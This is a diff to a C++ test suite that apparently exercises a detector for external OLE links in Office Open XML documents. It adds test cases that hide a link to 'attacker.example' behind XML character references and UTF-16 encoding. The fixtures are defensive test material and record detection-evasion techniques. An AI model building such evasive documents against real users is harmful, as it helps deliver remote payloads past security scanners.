@@ -300,6 +300,16 @@ std::string fieldAcrossPieces(bool blanks) {
   return doc;
 }
 
+// An ASCII text in UTF-16 (little-endian), with its byte order mark or not.
+std::string utf16(const std::string& ascii, bool bom) {
+  std::string out = bom ? "\xFF\xFE" : "";
+  for (char c : ascii) {
+    out += c;
+    out += '\0';
+  }
+  return out;
+}
+
 TEST(OoxmlExtendAttack, LinksAndFields) {
   struct Case {
     const char* what;
@@ -313,6 +323,40 @@ TEST(OoxmlExtendAttack, LinksAndFields) {
          return workbookWith(
              d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
                       RelationshipsWith(Rel("rId1", kOleObject, "HTTPS%3A//attacker.example/x.doc", "External")))});
+       },
+       kOleLinkName},
+      {"a workbook's external link whose type is written with character references",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
+                      RelationshipsWith(Rel("rId1",
+                                            "http://schemas.openxmlformats.org/officeDocument/2006/relationships/&#111;le&#x4F;bject",
+                                            "https://attacker.example/x.doc", "External")))});
+       },
+       kOleLinkName},
+      {"Word's OLE link in relationships written in UTF-16 with a byte order mark",
+       [](const t::TempDir& d) {
+         const std::string path = d / "u.docx";
+         t::BuildPackage(path, {"",
+                                {},
+                                {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
+                                 Part("word/document.xml", t::WordDocument("")),
+                                 Part("word/_rels/document.xml.rels",
+                                      utf16("<?xml version=\"1.0\" encoding=\"UTF-16\"?>" +
+                                                RelationshipsWith(Rel("rId1", kOleObject, "https://attacker.example/x.doc",
+                                                                      "External")).substr(t::XmlDecl().size()),
+                                            true))}});
+         return path;
+       },
+       kOleLinkName},
+      {"a workbook's external link in UTF-16 without a byte order mark",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
+                      utf16("<?xml version=\"1.0\" encoding=\"UTF-16\"?>" +
+                                RelationshipsWith(Rel("rId1", kOleObject, "https://attacker.example/x.doc", "External"))
+                                    .substr(t::XmlDecl().size()),
+                            false))});
        },
        kOleLinkName},
       {"a slide's OLE object linked to a share",
